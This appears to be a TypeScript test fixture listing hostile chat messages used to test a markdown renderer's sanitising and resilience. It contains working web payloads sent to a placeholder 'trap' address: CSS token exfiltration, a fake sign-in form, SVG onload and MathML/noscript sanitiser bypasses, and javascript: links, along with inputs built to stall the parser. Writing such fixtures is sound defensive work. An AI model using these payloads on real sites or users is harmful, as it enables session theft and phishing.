// Messages that try to take over the window, steal the session or stall the list: the cases the
// renderer's tests, the end-to-end test and the benchmark share. `trap` is an address that must
// never be asked for (a loopback listener in the real window).

export interface HostileMessage {
  name: string;
  text: string;
  /** Whether the text is still shown as rendered markdown (else as a plain bubble). */
  rendered: boolean;
}

const HEX = '0123456789abcdef';

export function hostileMessages(trap: string): HostileMessage[] {
  return [
    {
      name: 'a style sheet that reads the token out of avatar addresses',
      text: `<style>${[...HEX].map((ch) => `img[src*="token=${ch}"]{background-image:url(${trap}/token/${ch})}`).join('')}</style>**hello**`,
      rendered: true,
    },
    {
      name: 'a fixed overlay over the whole window',
      text: '<p style="position:fixed;inset:0;z-index:99999;background:#c00;color:#fff;font-size:40px">Session expired **sign in**</p>',
      rendered: true,
    },
    {
      name: 'a fake password form',
      text: `<form action="${trap}/login" method="post"><label>Password <input name="password" type="password"></label><select><option>x</option></select><textarea>t</textarea><button formaction="${trap}/go">Sign in</button></form> **Velk**`,
      rendered: true,
    },
    {
      name: 'remote pictures, as markdown, as HTML and as a table background',
      text: `![chart](${trap}/pixel.png) **read?**\n\n<img src="${trap}/raw.png" srcset="${trap}/set.png 2x"><table background="${trap}/bg.png"><tr><td>x</td></tr></table>`,
      rendered: true,
    },
    {
      name: 'media, frames, plugins, links to style sheets, a base and a refresh',
      text: `<video poster="${trap}/poster.png" src="${trap}/v.mp4"></video><audio src="${trap}/a.mp3"></audio><iframe src="${trap}/frame"></iframe><object data="${trap}/obj"></object><embed src="${trap}/embed"><link rel="stylesheet" href="${trap}/sheet.css"><base href="${trap}/"><meta http-equiv="refresh" content="0;url=${trap}/meta"> **x**`,
      rendered: true,
    },
    {
      name: 'an SVG with onload and its own style',
      text: `<svg onload="fetch('${trap}/svg')"><style>*{display:none}</style><image href="${trap}/svg-image.png"/><circle r="40"/></svg> **x**`,
      rendered: true,
    },
    {
      name: 'MathML and noscript tricks that rebuild a style or an image after sanitising',
      text: `<math><mtext><table><mglyph><style><img src="${trap}/math.png" onerror="fetch('${trap}/math')"></style></mglyph></table></mtext></math><noscript><style></noscript><img src="${trap}/ns.png" onerror="fetch('${trap}/ns')"></style></noscript> **x**`,
      rendered: true,
    },
    {
      name: 'style tricks: an import, page classes and spoofed page hooks',
      text: `<style>@import url(${trap}/import.css);</style><p class="chat-header btn btn-primary" id="app" data-velk="chat-connection" data-state="on" aria-hidden="true">Connected</p> **x**`,
      rendered: true,
    },
    {
      name: 'script and data links',
      text: `[click](javascript:fetch('${trap}/js')) <a href="javascript:alert(1)">a</a> <a href="data:text/html,<script>alert(1)</script>">b</a> <a href="vbscript:x">c</a> [ok](https://example.com/)`,
      rendered: true,
    },
    { name: 'a list marker 800 times (a RangeError in the renderer)', text: `${'- '.repeat(800)}x`, rendered: false },
    { name: 'an ordered list marker 800 times', text: `${'1. '.repeat(800)}x`, rendered: false },
    { name: '1,500 quote levels', text: `${'>'.repeat(1_500)} x`, rendered: false },
    { name: 'a list indented deeper on every line', text: Array.from({ length: 120 }, (_, depth) => `${'  '.repeat(depth)}- x`).join('\n'), rendered: false },
    { name: '19,990 opening brackets', text: '['.repeat(19_990), rendered: false },
    { name: '19,990 opening brackets with a bold mark', text: `${'['.repeat(19_990)}**`, rendered: false },
    { name: 'a bracket-and-paren run', text: '[a]('.repeat(4_000), rendered: false },
    { name: '300 video elements', text: `${'<video src="x"></video>'.repeat(300)} **x**`, rendered: false },
    { name: 'a table of 1,800 rows', text: `| a | b |\n|---|---|\n${'| 1 | 2 |\n'.repeat(1_800)}`, rendered: false },
  ];
}
